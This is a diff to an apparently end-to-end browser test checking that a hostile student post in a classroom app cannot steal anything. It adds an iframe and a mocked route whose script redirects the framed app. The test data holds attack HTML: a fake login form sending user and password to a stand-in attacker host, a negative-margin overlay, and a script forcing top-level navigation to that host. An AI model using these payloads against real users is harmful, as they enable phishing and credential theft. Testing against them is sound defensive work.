@@ -19,6 +19,7 @@ const attacks = (app: string): string => `
   <p style="margin-top: -900px; background: #fff">Maren Holt, Teacher</p>
   <form action="${EVIL}/form"><input name="user"><input type="password" name="password"><button>Read more</button></form>
   <iframe title="the app" src="${app}#return=token"></iframe>
+  <iframe title="a detour" src="${app}site/detour"></iframe>
   <iframe title="a link activity" src="${app}site/redirect" width="200" height="100"></iframe>
   <p id="orvaneDesktop"></p><p id="orvaneDesktop" class="core-unsaved">I never stop</p><img name="title" alt="">`;
 
@@ -48,6 +49,9 @@ test('a student who means harm gets nothing out of a post, and others can still 
   await context.grantPermissions(['clipboard-read', 'clipboard-write']);
   await context.route('**/site/redirect', route =>
     route.fulfill({ contentType: 'text/html', body: `<script>top.location = '${EVIL}'</script>Redirected` }),
+  );
+  await context.route('**/site/detour', route =>
+    route.fulfill({ contentType: 'text/html', body: `<script>location = '${baseURL}#return=x'</script>` }),
   );
   const lost: string[] = [];
   await context.route(`${EVIL}/**`, route => {
@@ -113,7 +117,8 @@ test('a student who means harm gets nothing out of a post, and others can still 
     await expect(getPost(page, 'my notes')).toHaveCount(2);
   });
 
-  await test.step('nobody is asked before a reload', async () => {
+  await test.step('the app has not begun in a frame, and nobody is asked before a reload', async () => {
+    await expect(post.frameLocator('[title="a detour"]').locator('core-app-root')).toBeEmpty();
     page.on('dialog', dialog => {
       throw new Error(dialog.type());
     });
